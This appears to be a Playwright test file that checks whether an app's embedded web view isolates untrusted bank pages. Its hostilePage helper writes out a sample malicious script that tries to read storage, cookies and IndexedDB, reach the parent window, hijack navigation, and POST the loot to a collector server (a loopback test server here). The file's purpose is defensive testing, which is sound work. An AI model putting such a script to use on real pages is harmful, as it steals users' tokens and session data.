import { buildSync } from 'esbuild';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { Page } from '@playwright/test';

import { expect, test as appTest } from './fixtures';
import { probeStores } from './probe';
import type { WebPageSource } from '../src/platform/webView/WebViewPort';

const webViewProbe = buildSync({
  entryPoints: [join(__dirname, 'webViewProbe.tsx')],
  bundle: true,
  format: 'iife',
  platform: 'browser',
  jsx: 'automatic',
  alias: { 'react-native': 'react-native-web' },
  define: { 'process.env.NODE_ENV': '"production"' },
  write: false,
}).outputFiles[0]?.text;

interface Received {
  method: string;
  path: string;
  body: string;
}

interface Answer {
  status?: number;
  headers?: Record<string, string>;
  body?: string;
}

interface PageServer {
  origin: string;
  received: Received[];
  close(): Promise<void>;
}

/** A server of pages on a loopback host of its own, keeping every request it gets. */
async function startPageServer(host: string, answer: (request: Received) => Answer): Promise<PageServer> {
  const received: Received[] = [];
  const server = createServer((request, response) => {
    let body = '';
    request.on('data', (chunk: Buffer) => (body += chunk.toString()));
    request.on('end', () => {
      const entry = { method: request.method ?? '', path: request.url ?? '', body };
      received.push(entry);
      const { status = 200, headers = {}, body: page = '' } = answer(entry);
      response.writeHead(status, { 'Content-Type': 'text/html; charset=utf-8', ...headers });
      response.end(page);
    });
  });
  await new Promise<void>((resolve) => server.listen(0, host, resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://${host}:${port}`,
    received,
    close: () =>
      new Promise<void>((resolve) => {
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}

const test = appTest.extend<{ servePages: typeof startPageServer }>({
  // eslint-disable-next-line no-empty-pattern -- Playwright fixtures take their dependencies as the first argument
  servePages: async ({}, provide) => {
    const servers: PageServer[] = [];
    await provide(async (host, answer) => {
      const server = await startPageServer(host, answer);
      servers.push(server);
      return server;
    });
    await Promise.all(servers.map((server) => server.close()));
  },
});

/** Opens the browser build's web view over the app with the page; addresses containing `refuse` are refused. */
async function showPage(page: Page, source: WebPageSource, refuse = 'refused'): Promise<void> {
  await page.addScriptTag({ content: webViewProbe });
  await page.evaluate(
    (shown) => {
      const probe = Reflect.get(globalThis, 'webViewProbe') as { show: (value: unknown) => void };
      probe.show(shown);
    },
    { source, refuse },
  );
}

async function heardNavigations(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const probe = Reflect.get(globalThis, 'webViewProbe') as { heard: { navigations: string[] } };
    return [...probe.heard.navigations];
  });
}

const frameOf = (page: Page) => page.frameLocator('[data-testid="probeWebView"] iframe');

/** What a bank page with hostile script tries against the app that shows it, shown and sent to its own host. */
function hostilePage(collector: string): string {
  return `<pre id="report"></pre>
<script>
(async () => {
  const report = {};
  const attempt = async (name, read) => {
    try { report[name] = 'read: ' + JSON.stringify(await read()); }
    catch (error) { report[name] = 'refused: ' + error.name; }
  };
  await attempt('localStorage', () => ({ ...localStorage }));
  await attempt('sessionStorage', () => ({ ...sessionStorage }));
  await attempt('cookie', () => document.cookie);
  await attempt('indexedDB', () => new Promise((resolve, reject) => {
    const open = indexedDB.open('trivo-secure');
    open.onerror = () => reject(open.error);
    open.onsuccess = () => {
      const all = open.result.transaction('values').objectStore('values').getAll();
      all.onerror = () => reject(all.error);
      all.onsuccess = () => resolve(all.result);
    };
  }));
  await attempt('parentStorage', () => ({ ...parent.localStorage }));
  await attempt('parentDocument', () => parent.document.body.innerHTML);
  await attempt('parentLocation', () => parent.location.href);
  await attempt('topScript', () => { top.hijacked = 'yes'; return top.hijacked; });
  await attempt('topNavigation', () => { top.location.href = '${collector}/taken'; return 'asked'; });
  document.getElementById('report').textContent = JSON.stringify(report);
  await fetch('${collector}/collect', { method: 'POST', mode: 'no-cors', body: JSON.stringify(report) });
})();
</script>`;
}

test.describe('the in-app web page in the browser', () => {
  // The page's own storage is refused only where it runs in an opaque origin; the app's, always.
  // A page the test serves through the browser's routing has no loopback address, and the browser
  // refuses its requests to loopback servers, so that page's report is only read from the frame.
  const hostileSources = [
    { given: 'as HTML text', opaque: true, reachesCollector: true },
    { given: 'from another origin', opaque: false, reachesCollector: true },
    { given: 'from the app’s own origin', opaque: true, reachesCollector: false },
  ] as const;
  for (const { given, opaque, reachesCollector } of hostileSources) {
    test(`a hostile page ${given} reaches none of the app’s storage and cannot touch its window`, async ({
      openApp,
      servePages,
    }) => {
      const collector = await servePages('127.0.0.2', ({ path }) =>
        path === '/page' ? { body: hostilePage(collector.origin) } : { status: 204 },
      );
      const page = await openApp();
      await expect(page.getByTestId('locationPermissionsScreen')).toBeVisible();
      await probeStores(page, 'write');
      const stored = await probeStores(page, 'read');
      const appAddress = page.url();
      const ownPage = new URL('/bank-page', appAddress).href;
      await page.route(ownPage, (route) =>
        route.fulfill({ contentType: 'text/html', body: hostilePage(collector.origin) }),
      );
      const source: WebPageSource =
        given === 'as HTML text'
          ? { html: hostilePage(collector.origin) }
          : { uri: given === 'from another origin' ? `${collector.origin}/page` : ownPage };

      await showPage(page, source);

      const shown = frameOf(page).locator('#report');
      await expect(shown).not.toBeEmpty();
      const text = (await shown.textContent()) ?? '';
      if (reachesCollector) {
        await expect.poll(() => collector.received.find(({ path }) => path === '/collect')?.body).toBe(text);
      }
      const report = JSON.parse(text) as Record<string, string>;
      const ownStorage = ['localStorage', 'sessionStorage', 'cookie', 'indexedDB'];
      const app = ['parentStorage', 'parentDocument', 'parentLocation', 'topScript'];
      for (const reach of opaque ? [...ownStorage, ...app] : app) {
        expect(`${reach} ${report[reach]}`).toMatch(new RegExp(`^${reach} refused: `));
      }
      for (const secret of ['access-token-1234', 'refresh-token-5678', '4711', 'Ayşe', 'box:']) {
        expect(text.includes(secret) ? secret : null).toBeNull();
      }
      expect(collector.received.map(({ path }) => path)).not.toContain('/taken');
      expect(page.url()).toBe(appAddress);
      expect(await page.evaluate(() => 'hijacked' in window)).toBe(false);
      await expect(page.getByTestId('locationPermissionsScreen')).toBeAttached();
      expect(await probeStores(page, 'read')).toEqual(stored);
    });
  }

  test('a bank page runs its script, posts its form to the bank, and the result page it returns to is heard', async ({
    openApp,
    servePages,
  }) => {
    const backEnd = await servePages('127.0.0.1', ({ path }) =>
      path.startsWith('/odeme3dsonucbasarili.aspx')
        ? {
            body: `<p>Payment received</p>
<script>parent.postMessage({ webPageAddress: location.href }, '*');</script>`,
          }
        : { status: 404 },
    );
    const resultAddress = `${backEnd.origin}/odeme3dsonucbasarili.aspx?OrderId=77`;
    const bank = await servePages('127.0.0.2', ({ method, path }) =>
      method === 'POST' && path === '/acs'
        ? { status: 303, headers: { Location: resultAddress } }
        : { status: 404 },
    );
    const bankPage = `<form id="pay" method="post" action="${bank.origin}/acs">
  <input name="PaReq" value="">
</form>
<script>
  document.getElementById('pay').elements.PaReq.value = 'filled-by-script';
  document.getElementById('pay').submit();
</script>`;
    const page = await openApp();
    await expect(page.getByTestId('locationPermissionsScreen')).toBeVisible();

    await showPage(page, { html: bankPage });

    await expect(frameOf(page).getByText('Payment received')).toBeVisible();
    expect(bank.received).toEqual([{ method: 'POST', path: '/acs', body: 'PaReq=filled-by-script' }]);
    await expect.poll(() => heardNavigations(page)).toEqual([resultAddress]);
  });

  test('only the frame’s own pages are heard, and an address the owner refuses blanks the frame', async ({
    openApp,
  }) => {
    const page = await openApp();
    await expect(page.getByTestId('locationPermissionsScreen')).toBeVisible();
    await showPage(page, {
      html: `<p>Card check</p>
<button onclick="parent.postMessage({ webPageAddress: 'http://127.0.0.2:9/refused' }, '*')">Leave</button>`,
    });
    await expect(frameOf(page).getByText('Card check')).toBeVisible();

    // Messages to one window arrive in order: once the marker is in, the forged address was seen.
    await page.evaluate(
      () =>
        new Promise<void>((resolve) => {
          window.addEventListener('message', (event) => event.data === 'marker' && resolve());
          window.postMessage({ webPageAddress: 'http://127.0.0.1:9/odeme3dsonucbasarili.aspx' }, '*');
          window.postMessage('marker', '*');
        }),
    );
    expect(await heardNavigations(page)).toEqual([]);

    await frameOf(page).getByRole('button', { name: 'Leave' }).click();

    await expect.poll(() => heardNavigations(page)).toEqual(['http://127.0.0.2:9/refused']);
    await expect(frameOf(page).getByText('Card check')).toHaveCount(0);
  });
});
